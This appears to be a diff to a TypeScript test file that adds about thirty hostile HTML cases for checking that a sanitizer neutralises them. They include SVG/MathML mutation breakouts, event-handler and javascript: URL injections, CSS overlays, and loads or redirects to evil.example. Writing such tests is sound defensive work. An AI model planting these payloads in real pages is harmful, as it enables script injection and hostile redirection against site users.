@@ -148,7 +148,183 @@ export const HOSTILE_MARKUP: MarkupCase[] = [
     keeps: ['末'],
     drops: [/onerror|template|noscript/i],
   },
+  ...moreHostileMarkup(),
 ];
+
+/** Further vectors, each named by what it tries; every one must come out inert. */
+function moreHostileMarkup(): MarkupCase[] {
+  const c = (name: string, html: string, keeps: string[] = ['安全'], drops: RegExp[] = []): MarkupCase => ({
+    name,
+    html,
+    keeps,
+    drops,
+  });
+  return [
+    c('svg onload shorthand', '<p>安全</p><svg/onload=window.__pwned=1>'),
+    c(
+      'svg animate that sets a link',
+      '<p>安全</p><svg><a><animate attributeName=href values=javascript:window.__pwned=1 /><text y=20>点</text></a></svg>',
+    ),
+    c(
+      'svg use of a data document',
+      '<p>安全</p><svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22><image href=1 onerror=window.__pwned=1 /></svg>#x"/></svg>',
+    ),
+    c(
+      'svg foreignObject',
+      '<p>安全</p><svg><foreignObject><img src=x onerror=window.__pwned=1></foreignObject></svg>',
+    ),
+    c(
+      'math maction link',
+      '<p>安全</p><math><maction actiontype="statusline" xlink:href="javascript:window.__pwned=1">点</maction></math>',
+      ['安全'],
+      [/xlink|maction/i],
+    ),
+    c(
+      'math annotation-xml mutation',
+      '<p>安全</p><math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__pwned=1&gt;">',
+    ),
+    c(
+      'svg style breakout mutation',
+      '<p>安全</p><svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">',
+    ),
+    c('comment that closes early', '<p>安全</p><!--><img src=x onerror=window.__pwned=1>-->'),
+    c('cdata in html', '<p>安全</p><![CDATA[><img src=x onerror=window.__pwned=1>]]>'),
+    c(
+      'textarea breakout',
+      '<p>安全</p><textarea><img title="</textarea><img src=x onerror=window.__pwned=1>"></textarea>',
+      ['安全'],
+      [/textarea/i],
+    ),
+    c(
+      'title and xmp breakout',
+      '<p>安全</p><title><img title="</title><img src=x onerror=window.__pwned=1>"></title><xmp><img src=x onerror=window.__pwned=1></xmp>',
+    ),
+    c(
+      'noembed and noframes breakout',
+      '<p>安全</p><noembed><img title="</noembed><img src=x onerror=window.__pwned=1>"></noembed><noframes><img src=x onerror=window.__pwned=1></noframes>',
+    ),
+    c(
+      'iframe srcdoc',
+      '<p>安全</p><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
+      ['安全'],
+      [/srcdoc/i],
+    ),
+    c(
+      'details ontoggle',
+      '<p>安全</p><details open ontoggle="window.__pwned=1"><summary>展开</summary>内容</details>',
+    ),
+    c(
+      'video poster and source errors',
+      '<p>安全</p><video poster=x onerror=window.__pwned=1><source onerror="window.__pwned=1"></video>',
+      ['安全'],
+      [/<video|<source/i],
+    ),
+    c(
+      'audio autoplay handler',
+      '<p>安全</p><audio src=x autoplay onloadstart=window.__pwned=1></audio>',
+      ['安全'],
+      [/<audio/i],
+    ),
+    c(
+      'marquee start handler',
+      '<p>安全</p><marquee onstart=window.__pwned=1>滚动</marquee>',
+      ['安全'],
+      [/marquee/i],
+    ),
+    c(
+      'input autofocus focus handler',
+      '<p>安全</p><input autofocus onfocus=window.__pwned=1>',
+      ['安全'],
+      [/<input/i],
+    ),
+    c(
+      'button formaction',
+      '<p>安全</p><form><button formaction="javascript:window.__pwned=1">提交</button></form>',
+      ['安全'],
+      [/formaction|<button/i],
+    ),
+    c(
+      'link import and prefetch',
+      '<p>安全</p><link rel=import href="https://evil.example/x.html"><link rel=prefetch href="https://evil.example/y">',
+      ['安全'],
+      [/<link/i],
+    ),
+    c(
+      'picture srcset from outside',
+      '<p>安全</p><img src="/a.png" srcset="https://evil.example/a.png 2x">',
+      ['安全'],
+      [/srcset/i],
+    ),
+    c(
+      'picture source element',
+      '<p>安全</p><picture><source srcset="https://evil.example/b.png"><img src="/b.png"></picture>',
+      ['安全'],
+      [/<source|srcset/i],
+    ),
+    c(
+      'link with data address',
+      '<p>安全</p><a href="data:text/html,<script>window.__pwned=1</script>">数据</a>',
+      ['安全'],
+      [/data:text/i],
+    ),
+    c(
+      'link with entity-split scheme',
+      '<p>安全</p><a href="jav&#x09;ascript:window.__pwned=1">拆开</a><a href="&#106;avascript:window.__pwned=1">实体</a>',
+      ['安全'],
+      [/avascript/i],
+    ),
+    c(
+      'picture data address that is not a picture',
+      '<p>安全</p><img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
+      ['安全'],
+      [/data:text/i],
+    ),
+    c(
+      'style expression and behaviour',
+      '<p style="width:expression(window.__pwned=1);behavior:url(x.htc)">安全</p>',
+      ['安全'],
+      [/expression|behavior/i],
+    ),
+    c(
+      'style import and font from outside',
+      '<p style="background-image:url(https://evil.example/p.png)">安全</p><style>@import "https://evil.example/s.css";</style>',
+      ['安全'],
+    ),
+    c(
+      'full-screen fixed overlay by style',
+      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">安全</div>',
+    ),
+    c(
+      'negative margins that cover other content',
+      '<p style="margin-top:-9999px;margin-left:-500px">安全</p>',
+      ['安全'],
+      [/margin-top:\s*-|margin-left:\s*-/i],
+    ),
+    c(
+      'transform that moves content over the page',
+      '<p style="transform:translate(-200px,-900px) scale(20)">安全</p>',
+      ['安全'],
+      [/transform/i],
+    ),
+    c(
+      'meta refresh in mixed case with blanks',
+      '<p>安全</p><META HTTP-EQUIV = "Refresh" CONTENT="0; URL=https://evil.example/">',
+    ),
+    c('frameset and frame', '<p>安全</p><frameset><frame src="javascript:window.__pwned=1"></frameset>'),
+    c(
+      'embed of a flash-like object',
+      '<p>安全</p><embed src="https://evil.example/x.swf" type="application/x-shockwave-flash">',
+      ['安全'],
+      [/<embed/i],
+    ),
+    c(
+      'isindex and keygen leftovers',
+      '<p>安全</p><isindex action="javascript:window.__pwned=1" type=image src=x onerror=window.__pwned=1><keygen autofocus onfocus=window.__pwned=1>',
+      ['安全'],
+      [/isindex|keygen/i],
+    ),
+  ];
+}
 
 export const BENIGN_MARKUP: { name: string; html: string; keeps: string[] }[] = [
   {
